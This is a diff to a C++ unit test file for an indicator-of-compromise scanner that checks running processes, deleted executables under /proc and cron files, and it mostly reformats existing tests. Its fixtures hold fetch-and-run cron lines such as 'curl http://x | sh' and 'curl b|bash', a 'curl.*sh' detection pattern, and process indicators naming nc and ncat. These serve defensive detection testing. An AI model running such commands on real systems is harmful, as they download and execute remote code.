@@ -32,18 +32,22 @@ std::vector<std::string> details(const std::vector<IocFinding>& findings) {
 
 TEST(IocProcessIndicators, MatchesWholeNamesWithoutRegardToCase) {
   const std::vector<ProcessIndicator> indicators = {
-      {"name", "  NC  ", "critical", 95}, {"name", "nc", "low", 1},  // same key: the first wins
-      {"name", "   ", "high", 50},        {"name", "", "high", 50},  // blank names match nothing
+      {"name", "  NC  ", "critical", 95},    {"name", "nc", "low", 1},  // same key: the first wins
+      {"name", "   ", "high", 50},           {"name", "", "high", 50},  // blank names match nothing
       {"hash", "\xc3\x96vil", "medium", -5},
   };
   const std::vector<IocProcess> processes = {
-      {10, "nc", "/usr/bin/nc"}, {11, "NC", std::nullopt}, {12, "ncat", "/usr/bin/ncat"},
-      {13, "", std::nullopt},    {14, "\xc3\xb6VIL", std::string("/tmp/\xff")},
+      {10, "nc", "/usr/bin/nc"},
+      {11, "NC", std::nullopt},
+      {12, "ncat", "/usr/bin/ncat"},
+      {13, "", std::nullopt},
+      {14, "\xc3\xb6VIL", std::string("/tmp/\xff")},
   };
   const auto found = scan_process_indicators(indicators, processes);
   ASSERT_EQ(found.size(), 3U);
-  EXPECT_EQ(found[0], (IocFinding{"process_indicator", "critical", "Process indicator matched:   NC  ",
-                                  "kind=name pid=10 name=nc", "/usr/bin/nc", std::nullopt, "name", 10, std::nullopt, 95}));
+  EXPECT_EQ(found[0],
+            (IocFinding{"process_indicator", "critical", "Process indicator matched:   NC  ",
+                        "kind=name pid=10 name=nc", "/usr/bin/nc", std::nullopt, "name", 10, std::nullopt, 95}));
   EXPECT_EQ(found[1].pid, 11);
   EXPECT_EQ(found[1].path, std::nullopt);
   EXPECT_EQ(found[1].detail, "kind=name pid=11 name=NC");
@@ -65,7 +69,7 @@ TEST(IocDeletedExes, ReadsExeLinksUnderTheProcRoot) {
   link("102", "/opt/a (deleted)/b");
   link("self", "/usr/bin/x (deleted)");
   link("99999999999", "/usr/bin/y (deleted)");  // not a 32-bit pid
-  fs::create_directories(proc / "103");          // no exe link (a kernel thread)
+  fs::create_directories(proc / "103");         // no exe link (a kernel thread)
   auto found = scan_deleted_proc_exes_linux(proc.path());
   std::sort(found.begin(), found.end(), [](const auto& a, const auto& b) { return a.pid < b.pid; });
   ASSERT_EQ(found.size(), 2U);
@@ -137,19 +141,20 @@ TEST(IocCron, LinesWithTheirNumbers) {
       std::string("/etc/crontab"));
   ASSERT_EQ(found.size(), 2U);
   EXPECT_EQ(found[0], (IocFinding{"cron_hit", "high", "Suspicious cron entry matched regex",
-                                  "line=3 regex=curl.*sh text=*/5 * * * * root curl http://x | sh",
-                                  "/etc/crontab", std::nullopt, std::nullopt, std::nullopt, std::nullopt, 70}));
+                                  "line=3 regex=curl.*sh text=*/5 * * * * root curl http://x | sh", "/etc/crontab",
+                                  std::nullopt, std::nullopt, std::nullopt, std::nullopt, 70}));
   EXPECT_EQ(found[1].detail, "line=5 regex=curl.*sh text=wget curl sh");  // the first pattern in list order
-  EXPECT_TRUE(match_lines_against_regexes("no line feed curl|sh", patterns, std::nullopt)[0].detail.starts_with("line=1 "));
+  EXPECT_TRUE(
+      match_lines_against_regexes("no line feed curl|sh", patterns, std::nullopt)[0].detail.starts_with("line=1 "));
 }
 
 TEST(IocCron, ReadsCrontabThenCronD) {
   test::TempDir root;
   put(root / "etc/crontab", "* * * * * root curl a | sh\n");
   put(root / "etc/cron.d/job", "ok\n* * * * * root curl b|bash\n");
-  put(root / "etc/cron.d/latin1", "* * * * * root curl \xe9 | sh\n");  // not UTF-8: not matched
-  put(root / "etc/cron.d/sub/inner", "curl c | sh\n");                   // subfolders are not entered
-  ASSERT_EQ(::mkfifo((root / "etc/cron.d/fifo").c_str(), 0644), 0);      // never opened for a blocking read
+  put(root / "etc/cron.d/latin1", "* * * * * root curl \xe9 | sh\n");     // not UTF-8: not matched
+  put(root / "etc/cron.d/sub/inner", "curl c | sh\n");                    // subfolders are not entered
+  ASSERT_EQ(::mkfifo((root / "etc/cron.d/fifo").c_str(), 0644), 0);       // never opened for a blocking read
   fs::create_symlink(root / "etc/cron.d/job", root / "etc/cron.d/link");  // links followed here
   IocRules rules;
   rules.suspicious_cron_regex = {"curl.*sh"};
